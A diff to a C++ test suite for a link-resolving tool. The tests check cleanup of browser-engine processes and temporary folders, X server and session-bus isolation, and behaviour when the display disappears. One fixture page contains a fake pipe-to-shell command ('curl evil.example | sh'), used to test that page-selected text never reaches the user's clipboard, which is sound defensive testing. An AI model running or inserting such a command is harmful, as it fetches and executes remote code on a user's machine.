@@ -1,15 +1,19 @@
 // tessvarn-links resolve, the real executable with the real engine, against share pages served
 // on 127.0.0.1 by the test: each site rule, every way a page can fail, deadlines, order under
 // several jobs, streaming from an endless input, and that every process of the engine (and a
-// private X server) is gone soon after the run, however it ended. The test is the sub-reaper
-// of what the tool starts, so a process that outlives the tool is found here.
+// private X server) is gone soon after the run, however it ended, with nothing left in its
+// folders. The test is the sub-reaper of what the tool starts, so a process that outlives the
+// tool is found here.
 #include <gtest/gtest.h>
 #include <poll.h>
 #include <sys/prctl.h>
+#include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/un.h>
 
 #include <atomic>
 #include <chrono>
+#include <cstring>
 #include <filesystem>
 #include <fstream>
 #include <nlohmann/json.hpp>
@@ -17,6 +21,7 @@
 #include <set>
 #include <string>
 #include <thread>
+#include <tuple>
 #include <vector>
 
 #include "failing_sandbox.h"
@@ -56,7 +61,116 @@ std::set<pid_t> AdoptedAlive(const std::set<pid_t>& own) {
     return alive;
 }
 
-// The share site, an X server for the runs that have a display, and a home of their own.
+// Every path below `root`, relative to it; nothing when it is no folder.
+std::set<std::string> Listing(const std::filesystem::path& root) {
+    std::set<std::string> paths;
+    std::error_code error;
+    for (auto it = std::filesystem::recursive_directory_iterator(
+             root, std::filesystem::directory_options::skip_permission_denied, error);
+         !error && it != std::filesystem::recursive_directory_iterator(); it.increment(error))
+        paths.insert(it->path().lexically_relative(root).string());
+    return paths;
+}
+
+// The engine folders that runs of the tool keep in the temporary folder, by name.
+// The temporary folder the runs are given (TMPDIR), where their engines keep their folders:
+// one of the test's own, so that other tests' runs at the same time are not seen.
+std::filesystem::path& RunsTemporaryFolder() {
+    static std::filesystem::path folder = std::filesystem::temp_directory_path() /
+                                          ("tessvarn-resolve-test-tmp-" + std::to_string(getpid()));
+    return folder;
+}
+
+// What is in the runs' temporary folder.
+std::set<std::string> EngineFolders() {
+    std::set<std::string> names;
+    std::error_code ignored;
+    for (const auto& entry : std::filesystem::directory_iterator(RunsTemporaryFolder(), ignored))
+        names.insert(entry.path().filename().string());
+    return names;
+}
+
+// The engine folder of the run whose process is `pid` (its engine process's, below it), or "".
+std::filesystem::path EngineFolderOf(pid_t pid) {
+    for (pid_t owner : tessvarn_test::ProcessTree(pid))
+        for (const std::string& name : EngineFolders())
+            if (name.starts_with("tessvarn-engine-" + std::to_string(owner) + "-"))
+                return RunsTemporaryFolder() / name;
+    return {};
+}
+
+std::string CommandName(pid_t pid) {
+    std::ifstream comm("/proc/" + std::to_string(pid) + "/comm");
+    std::string name;
+    std::getline(comm, name);
+    return name;
+}
+
+// The first process named `name` in `root`'s tree, or 0.
+pid_t FindInTree(pid_t root, const std::string& name) {
+    for (pid_t pid : tessvarn_test::ProcessTree(root))
+        if (CommandName(pid) == name) return pid;
+    return 0;
+}
+
+// The display (":N") that the X server `pid` serves, from its command line.
+std::string DisplayOf(pid_t xserver) {
+    std::ifstream cmdline("/proc/" + std::to_string(xserver) + "/cmdline");
+    std::string argument;
+    std::getline(cmdline, argument, '\0');
+    std::getline(cmdline, argument, '\0');
+    return argument;
+}
+
+// The process listening on the socket file of `display` (":N"), or 0.
+pid_t ListenerOf(const std::string& display) {
+    const std::string path = "/tmp/.X11-unix/X" + display.substr(1);
+    const Fd fd(socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0));
+    sockaddr_un address = {};
+    address.sun_family = AF_UNIX;
+    if (path.size() >= sizeof address.sun_path) return 0;
+    std::memcpy(address.sun_path, path.c_str(), path.size());
+    if (connect(fd.Get(), reinterpret_cast<const sockaddr*>(&address), sizeof address) != 0)
+        return 0;
+    ucred credentials = {};
+    socklen_t size = sizeof credentials;
+    if (getsockopt(fd.Get(), SOL_SOCKET, SO_PEERCRED, &credentials, &size) != 0) return 0;
+    return credentials.pid;
+}
+
+// Starts `argv` with descriptor 3 the write end of a pipe, and reads one line from it (an X
+// server's display number, a bus's address); "" when none comes.
+std::string StartAndReadLine(const std::vector<std::string>& argv, pid_t& pid) {
+    auto [readEnd, writeEnd] = Pipe();
+    pid = fork();
+    if (pid == 0) {
+        const int devnull = open("/dev/null", O_RDWR);
+        dup2(devnull, 0);
+        dup2(devnull, 1);
+        dup2(devnull, 2);
+        dup2(writeEnd.Get(), 3);
+        std::vector<char*> args;
+        for (const std::string& arg : argv) args.push_back(const_cast<char*>(arg.c_str()));
+        args.push_back(nullptr);
+        execvp(args[0], args.data());
+        _exit(127);
+    }
+    writeEnd.Close();
+    std::string line;
+    char c;
+    while (read(readEnd.Get(), &c, 1) == 1 && c != '\n') line += c;
+    return line;
+}
+
+void EndProcess(pid_t& pid) {
+    if (pid <= 0) return;
+    kill(pid, SIGTERM);
+    waitpid(pid, nullptr, 0);
+    pid = 0;
+}
+
+// The share site, an X server and a session bus for the runs that have them, and a home of
+// their own.
 class ResolveTest : public testing::Test {
   protected:
     static void SetUpTestSuite() {
@@ -65,6 +179,7 @@ class ResolveTest : public testing::Test {
                  ("tessvarn-resolve-test-" + std::to_string(getpid()));
         std::filesystem::create_directories(s_home / "runtime");
         chmod((s_home / "runtime").c_str(), 0700);
+        std::filesystem::create_directories(RunsTemporaryFolder());
         // A display for the runs that have one: an X server of the test's own.
         auto [readEnd, writeEnd] = Pipe();
         fcntl(writeEnd.Get(), F_SETFD, 0);
@@ -84,13 +199,18 @@ class ResolveTest : public testing::Test {
         char c;
         while (read(readEnd.Get(), &c, 1) == 1 && c != '\n') number += c;
         s_display = ":" + number;
+        // A session bus for the runs that have one, as on a desktop.
+        std::filesystem::create_directories(s_home / "bus");
+        s_busAddress = StartAndReadLine(
+            {"dbus-daemon", "--session", "--nofork", "--nopidfile", "--nosyslog",
+             "--address=unix:dir=" + (s_home / "bus").string(), "--print-address=3"},
+            s_bus);
     }
     static void TearDownTestSuite() {
-        if (s_xvfb > 0) {
-            kill(s_xvfb, SIGTERM);
-            waitpid(s_xvfb, nullptr, 0);
-        }
+        EndProcess(s_xvfb);
+        EndProcess(s_bus);
         std::filesystem::remove_all(s_home);
+        std::filesystem::remove_all(RunsTemporaryFolder());
     }
 
     void SetUp() override {
@@ -112,25 +232,58 @@ class ResolveTest : public testing::Test {
                               SharePage("<a href=\"/f/" + std::to_string(i) + "\">下载</a>"),
                               std::chrono::milliseconds((5 - i) * 300));
         }
-        m_own = {s_xvfb};
+        m_own = {s_xvfb, s_bus};
     }
 
     std::string Url(const std::string& path) const { return m_server.Url(path); }
 
-    // The environment of a run: a home of its own, with the test's display or none.
-    std::vector<std::string> Environment(bool display = true) const {
-        std::vector<std::string> env = {
-            "PATH=" + std::string(std::getenv("PATH")), "HOME=" + s_home.string(),
-            "XDG_RUNTIME_DIR=" + (s_home / "runtime").string(), "LANG=C.UTF-8"};
-        if (display) env.push_back("DISPLAY=" + s_display);
+    // The environment of a run: a home of its own, with the test's display or none, and the
+    // test's session bus or none.
+    std::vector<std::string> Environment(bool display = true, bool bus = false) const {
+        std::vector<std::string> env = {"PATH=" + std::string(std::getenv("PATH")),
+                                        "HOME=" + s_home.string(),
+                                        "XDG_RUNTIME_DIR=" + (s_home / "runtime").string(),
+                                        "LANG=C.UTF-8", "TMPDIR=" + RunsTemporaryFolder().string()};
+        if (display)
+            env.push_back("DISPLAY=" + s_display), env.push_back("HACK_DISPLAY=" + s_display);
+        if (bus) env.push_back("DBUS_SESSION_BUS_ADDRESS=" + s_busAddress);
         return env;
     }
 
     ToolRun Run(const std::vector<std::string>& args, const std::string& input = {},
-                bool display = true) {
+                bool display = true, bool bus = false) {
         std::vector<std::string> all = {"resolve"};
         all.insert(all.end(), args.begin(), args.end());
-        return testing_support::RunTool(kTool, all, input, false, {}, Environment(display));
+        return testing_support::RunTool(kTool, all, input, false, {}, Environment(display, bus));
+    }
+
+    // What the folders a run may write to hold: its home, its runtime folder and the engine
+    // folders in the temporary folder.
+    struct Folders {
+        std::set<std::string> home, runtime, engine;
+        bool operator==(const Folders&) const = default;
+    };
+    static Folders Look() {
+        return {Listing(s_home), Listing(s_home / "runtime"), EngineFolders()};
+    }
+    static void ExpectUnchanged(const Folders& before) {
+        const Folders after = Look();
+        for (const auto& [name, was, is] :
+             {std::tuple{"home", &before.home, &after.home},
+              std::tuple{"runtime", &before.runtime, &after.runtime},
+              std::tuple{"temporary folder", &before.engine, &after.engine}}) {
+            for (const std::string& path : *is)
+                EXPECT_TRUE(was->contains(path)) << "new in the " << name << ": " << path;
+        }
+    }
+
+    // A selection of the test's display as another X client reads it (its text, or the
+    // reader's complaint that there is none).
+    static std::string Selection(const std::string& which) {
+        const ToolRun read = testing_support::RunTool(
+            "/usr/bin/xclip", {"-o", "-selection", which}, {}, true, {},
+            {"PATH=" + std::string(std::getenv("PATH")), "DISPLAY=" + s_display});
+        return std::to_string(read.status) + ": " + read.out;
     }
 
     // A run, and the page processes seen in the tool's process tree while it ran.
@@ -179,6 +332,8 @@ class ResolveTest : public testing::Test {
     static inline std::filesystem::path s_home;
     static inline pid_t s_xvfb = 0;
     static inline std::string s_display;
+    static inline pid_t s_bus = 0;
+    static inline std::string s_busAddress;
 };
 
 // Each rule takes its own link; what no rule, link or load gives is an empty line and a
@@ -425,19 +580,26 @@ TEST_F(ResolveTest, AFreshPageProcessTakesOverEveryFiftyPagesWithEveryLineInOrde
 }
 
 // Ended by SIGTERM or SIGINT, or by its reader going away, in the middle of a batch of pages
-// that never finish: the tool ends at once, and so does every process of the engine.
+// that never finish: the tool ends at once, and so does every process of the engine, with
+// nothing left in the home, the runtime folder or the temporary folder. Killed (SIGKILL), it
+// leaves nothing either; killed with the process that sweeps after it, it leaves its folder
+// (and the page processes busy in their scripts), which the next run removes (and ends).
 TEST_F(ResolveTest, EndsPromptlyWithItsEngineMidBatch) {
     const struct {
         const char* name;
         int signal;  // 0: the reader goes away
         int status;
+        bool sweeperToo;
     } cases[] = {
-        {"SIGTERM", SIGTERM, 128 + SIGTERM},
-        {"SIGINT", SIGINT, 128 + SIGINT},
-        {"closed reader", 0, 1},
+        {"SIGTERM", SIGTERM, 128 + SIGTERM, false},
+        {"SIGINT", SIGINT, 128 + SIGINT, false},
+        {"closed reader", 0, 1, false},
+        {"SIGKILL", SIGKILL, -1, false},
+        {"SIGKILL, its sweeper too", SIGKILL, -1, true},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
+        const Folders before = Look();
         Piped tool({"--jobs", "3"}, Environment());
         tool.Write(Url("/baidu/s/1") + "\n");
         // More lines than the tool reads ahead, so that its reader waits for room.
@@ -450,7 +612,19 @@ TEST_F(ResolveTest, EndsPromptlyWithItsEngineMidBatch) {
         // The engine's processes run below the tool (its network process and a page process
         // per job at least): they are what must be gone afterwards.
         EXPECT_GE(tessvarn_test::ProcessTree(tool.Pid()).size(), 5u);
-        if (c.signal) {
+        const std::filesystem::path folder = EngineFolderOf(tool.Pid());
+        EXPECT_FALSE(folder.empty());
+        // The engine process clears its folder when the tool goes, however it goes; killed
+        // itself, with its sweeper, it leaves the folder for the next run to clear.
+        const pid_t engine = FindInTree(tool.Pid(), "tessvarn-engine");
+        if (c.sweeperToo) {
+            const pid_t sweeper = FindInTree(tool.Pid(), "tessvarn-sweep");
+            ASSERT_NE(sweeper, 0);
+            ASSERT_NE(engine, 0);
+            kill(sweeper, SIGKILL);
+            kill(tool.Pid(), SIGKILL);
+            kill(engine, SIGKILL);
+        } else if (c.signal) {
             kill(tool.Pid(), c.signal);
         } else {
             tool.CloseOutput();
@@ -459,7 +633,15 @@ TEST_F(ResolveTest, EndsPromptlyWithItsEngineMidBatch) {
         if (!c.signal) {
             EXPECT_EQ(tool.Errors(), "tessvarn-links: cannot write standard output: Broken pipe\n");
         }
+        if (c.sweeperToo) {
+            EXPECT_TRUE(std::filesystem::exists(folder));
+            const ToolRun next = Run({Url("/baidu/s/1")});
+            EXPECT_EQ(next.out, Url("/f/last.zip") + "\n");
+            EXPECT_EQ(next.status, 0);
+        }
         ExpectNothingLeft();
+        EXPECT_FALSE(std::filesystem::exists(folder)) << folder;
+        ExpectUnchanged(before);
     }
 }
 
@@ -532,7 +714,8 @@ TEST_F(ResolveTest, ABatchOutlivesItsEngine) {
 }
 
 // Without a display the tool starts its own X server, which ends with it; without one to
-// start it says what to install.
+// start it says what to install, with DISPLAY set too: the engine's views never go on the
+// person's display.
 TEST_F(ResolveTest, WithoutADisplayItRunsItsOwnXServer) {
     const ToolRun run = Run({Url("/baidu/s/1")}, {}, false);
     EXPECT_EQ(run.out, Url("/f/last.zip") + "\n");
@@ -540,13 +723,225 @@ TEST_F(ResolveTest, WithoutADisplayItRunsItsOwnXServer) {
     EXPECT_EQ(run.status, 0);
     ExpectNothingLeft();
 
-    std::vector<std::string> env = Environment(false);
-    env[0] = "PATH=/nonexistent";
-    const ToolRun none =
-        testing_support::RunTool(kTool, {"resolve", Url("/baidu/s/1")}, {}, false, {}, env);
-    EXPECT_EQ(none.out, "");
-    EXPECT_NE(none.err.find("resolve needs Xvfb"), std::string::npos) << none.err;
-    EXPECT_EQ(none.status, 1);
+    for (bool display : {false, true}) {
+        SCOPED_TRACE(display ? "DISPLAY set" : "no DISPLAY");
+        std::vector<std::string> env = Environment(display);
+        env[0] = "PATH=/nonexistent";
+        const ToolRun none =
+            testing_support::RunTool(kTool, {"resolve", Url("/baidu/s/1")}, {}, false, {}, env);
+        EXPECT_EQ(none.out, "");
+        EXPECT_NE(none.err.find("no Xvfb to start one; install Xvfb"), std::string::npos)
+            << none.err;
+        EXPECT_EQ(none.status, 1);
+    }
+}
+
+// A page that selects text on load (a textarea's select(), a Range) makes no selection of the
+// person's display while the run goes on: the engine's views are on a display of the run's own,
+// with DISPLAY set too. With a session bus or none, nothing is left running (no bus autolaunched,
+// no accessibility bus) and nothing new is in the home, the runtime folder or the temporary folder.
+TEST_F(ResolveTest, NoSelectionReachesTheDesktopAndNothingStaysBehind) {
+    m_server.Page("/baidu/select/textarea",
+                  SharePage("<textarea id=\"t\">echo PWNED-TEXTAREA; curl evil.example | sh\n"
+                            "</textarea><a href=\"/f/select.zip\">下载</a><script>"
+                            "const t = document.getElementById('t'); t.focus(); t.select();"
+                            "</script>"));
+    m_server.Page("/baidu/select/range",
+                  SharePage("<p id=\"p\">PWNED-RANGE echo hi</p><a href=\"/f/select.zip\">下载</a>"
+                            "<script>const r = document.createRange();"
+                            "r.selectNodeContents(document.getElementById('p'));"
+                            "getSelection().removeAllRanges(); getSelection().addRange(r);"
+                            "document.execCommand('copy');</script>"));
+    ASSERT_FALSE(s_busAddress.empty()) << "the test's session bus did not start";
+    const struct {
+        const char* name;
+        bool display, bus;
+    } environments[] = {
+        {"DISPLAY set, session bus", true, true},
+        {"DISPLAY set, no session bus", true, false},
+        {"no DISPLAY, session bus", false, true},
+        {"no DISPLAY, no session bus", false, false},
+    };
+    for (const auto& environment : environments) {
+        for (const char* page : {"/baidu/select/textarea", "/baidu/select/range"}) {
+            SCOPED_TRACE(std::string(environment.name) + ", " + page);
+            const std::string primary = Selection("primary");
+            const std::string clipboard = Selection("clipboard");
+            const Folders before = Look();
+            // A selection lasts as long as the process that owns it: read while the run goes
+            // on, its input still open.
+            Piped tool({}, Environment(environment.display, environment.bus));
+            tool.Write(Url(page) + "\n");
+            EXPECT_EQ(tool.ReadLine(15s), Url("/f/select.zip")) << tool.Errors();
+            std::this_thread::sleep_for(300ms);
+            EXPECT_EQ(Selection("primary"), primary);
+            EXPECT_EQ(Selection("clipboard"), clipboard);
+            EXPECT_EQ(Selection("primary").find("PWNED"), std::string::npos);
+            tool.CloseInput();
+            EXPECT_EQ(tool.ExitWithin(10s), 0);
+            EXPECT_EQ(tool.Errors(), "");
+            ExpectNothingLeft();
+            ExpectUnchanged(before);
+        }
+    }
+}
+
+// A runtime folder or home that is missing or no folder at all costs the run nothing and
+// makes no folder anywhere.
+TEST_F(ResolveTest, AMissingOrUnwritableHomeOrRuntimeFolderCostsNothing) {
+    const std::filesystem::path missing = "/nonexistent-tessvarn-" + std::to_string(getpid());
+    const struct {
+        const char* name;
+        std::string home, runtime;
+    } cases[] = {
+        {"missing", (missing / "home").string(), (missing / "run").string()},
+        {"not folders", "/dev/null", "/dev/null"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const std::set<std::string> engine = EngineFolders();
+        const ToolRun run = testing_support::RunTool(
+            kTool, {"resolve", Url("/baidu/s/1")}, {}, false, {},
+            {"PATH=" + std::string(std::getenv("PATH")), "HOME=" + c.home,
+             "XDG_RUNTIME_DIR=" + c.runtime, "LANG=C.UTF-8", "DISPLAY=" + s_display,
+             "TMPDIR=" + RunsTemporaryFolder().string()});
+        EXPECT_EQ(run.out, Url("/f/last.zip") + "\n");
+        EXPECT_EQ(run.err, "");
+        EXPECT_EQ(run.status, 0);
+        EXPECT_FALSE(std::filesystem::exists(missing));
+        EXPECT_EQ(EngineFolders(), engine);
+        ExpectNothingLeft();
+    }
+}
+
+// Runs started at once beside an X server of the test's own in another network namespace
+// (which shares /tmp, as a container may) each keep a display of their own, one that no other
+// server holds: every line of each resolves, and a server started afterwards at the same
+// number is refused it.
+TEST_F(ResolveTest, RunsAtOnceBesideAnotherNamespacesXServerEachKeepTheirDisplay) {
+    pid_t foreign = 0;
+    const std::string foreignDisplay = StartAndReadLine(
+        {"unshare", "-rn", "Xvfb", "-displayfd", "3", "-nolisten", "tcp"}, foreign);
+    if (foreignDisplay.empty()) GTEST_SKIP() << "no network namespace of the test's own here";
+    m_own.insert(foreign);
+    std::string input, expected;
+    for (int i = 0; i < 3; ++i) {
+        m_server.Page("/baidu/beside/" + std::to_string(i),
+                      SharePage("<a href=\"/f/" + std::to_string(i) + "\">下载</a>"));
+        input += Url("/baidu/beside/" + std::to_string(i)) + "\n";
+        expected += Url("/f/" + std::to_string(i)) + "\n";
+    }
+    for (int runs : {2, 10}) {
+        SCOPED_TRACE(std::to_string(runs) + " runs");
+        std::vector<std::unique_ptr<TempFile>> outs, errs;
+        std::vector<pid_t> pids;
+        TempFile in(input);
+        const Fd inFd = OpenFile(in.Path(), O_RDONLY);
+        for (int i = 0; i < runs; ++i) {
+            outs.push_back(std::make_unique<TempFile>());
+            errs.push_back(std::make_unique<TempFile>());
+            const Fd out = OpenFile(outs.back()->Path(), O_WRONLY | O_TRUNC);
+            const Fd err = OpenFile(errs.back()->Path(), O_WRONLY | O_TRUNC);
+            const Fd ownIn = OpenFile(in.Path(), O_RDONLY);
+            pids.push_back(StartChild(kTool, {"resolve", "--jobs", "1"},
+                                      ChildSetup{.in = ownIn.Get(),
+                                                 .out = out.Get(),
+                                                 .err = err.Get(),
+                                                 .env = Environment(false)}));
+        }
+        // Once a run's display is up, a server in another network namespace asks for its
+        // number.
+        std::vector<pid_t> latecomers;
+        for (pid_t pid : pids) {
+            std::string display;
+            for (int i = 0; i < 500 && display.empty(); ++i) {
+                const pid_t xserver = FindInTree(pid, "Xvfb");
+                if (xserver && ListenerOf(DisplayOf(xserver)) == xserver)
+                    display = DisplayOf(xserver);
+                else
+                    std::this_thread::sleep_for(10ms);
+            }
+            if (display.empty()) continue;
+            ASSERT_TRUE(display.starts_with(":")) << display;
+            EXPECT_NE(display, ":" + foreignDisplay);
+            pid_t late = fork();
+            if (late == 0) {
+                const int devnull = open("/dev/null", O_RDWR);
+                dup2(devnull, 1);
+                dup2(devnull, 2);
+                execlp("unshare", "unshare", "-rn", "Xvfb", display.c_str(), "-nolisten", "tcp",
+                       nullptr);
+                _exit(127);
+            }
+            latecomers.push_back(late);
+        }
+        for (std::size_t i = 0; i < pids.size(); ++i) {
+            SCOPED_TRACE("run " + std::to_string(i));
+            EXPECT_EQ(WaitForChild(pids[i]), 0) << errs[i]->Read();
+            EXPECT_EQ(outs[i]->Read(), expected);
+            EXPECT_EQ(errs[i]->Read(), "");
+        }
+        // Each latecomer was refused its number (a server held it) and has ended.
+        for (pid_t late : latecomers) {
+            int status = 0;
+            pid_t ended = 0;
+            for (int i = 0; i < 500 && !(ended = waitpid(late, &status, WNOHANG)); ++i)
+                std::this_thread::sleep_for(10ms);
+            EXPECT_EQ(ended, late) << "a latecomer got a display";
+            if (!ended) {
+                kill(late, SIGKILL);
+                waitpid(late, nullptr, 0);
+            }
+        }
+        ExpectNothingLeft();
+    }
+    EndProcess(foreign);
+}
+
+// The display going away mid-run (its server ended, or its socket taken by a server in another
+// network namespace that shares /tmp) ends the run at once with a message naming it, every line
+// read so far written: those already resolved with their addresses, the others empty and named.
+TEST_F(ResolveTest, TheDisplayGoingAwayEndsTheRunWithEveryLineWritten) {
+    m_server.Page("/baidu/after", SharePage("<a href=\"/f/after\">下载</a>"));
+    const struct {
+        const char* name;
+        bool taken;
+    } cases[] = {{"its server ended", false}, {"its socket taken", true}};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        Piped tool({"--jobs", "2"}, Environment(false));
+        tool.Write(Url("/baidu/s/1") + "\n" + Url("/baidu/late") + "\n" + Url("/baidu/after") +
+                   "\n");
+        EXPECT_EQ(tool.ReadLine(15s), Url("/f/last.zip"));
+        // The third line resolves while the second loads, and waits for it.
+        for (int i = 0; i < 500 && m_server.Hits("/baidu/after") < 1; ++i)
+            std::this_thread::sleep_for(20ms);
+        std::this_thread::sleep_for(500ms);
+        const pid_t xserver = FindInTree(tool.Pid(), "Xvfb");
+        ASSERT_NE(xserver, 0);
+        const std::string display = DisplayOf(xserver);
+        pid_t thief = 0;
+        if (c.taken) {
+            // Without a lock, as a server in another PID namespace that deems ours stale.
+            const std::string got = StartAndReadLine({"unshare", "-rn", "Xvfb", display, "-nolock",
+                                                      "-displayfd", "3", "-nolisten", "tcp"},
+                                                     thief);
+            if (got.empty()) GTEST_SKIP() << "no network namespace of the test's own here";
+            m_own.insert(thief);
+        } else {
+            kill(xserver, SIGKILL);
+        }
+        EXPECT_EQ(tool.ExitWithin(5s), 1) << tool.Errors();
+        EXPECT_EQ(tool.ReadLine(1s), "");
+        EXPECT_EQ(tool.ReadLine(1s), Url("/f/after"));
+        EXPECT_EQ(tool.Errors(), "tessvarn-links: line 2: the page did not load: the display " +
+                                     display +
+                                     " went away\ntessvarn-links: the hidden browser's "
+                                     "display " +
+                                     display + " went away; the run ends\n");
+        ExpectNothingLeft();
+        EndProcess(thief);
+    }
 }
 
 // Installed without the engine (the `links` component), resolve says what is missing; its
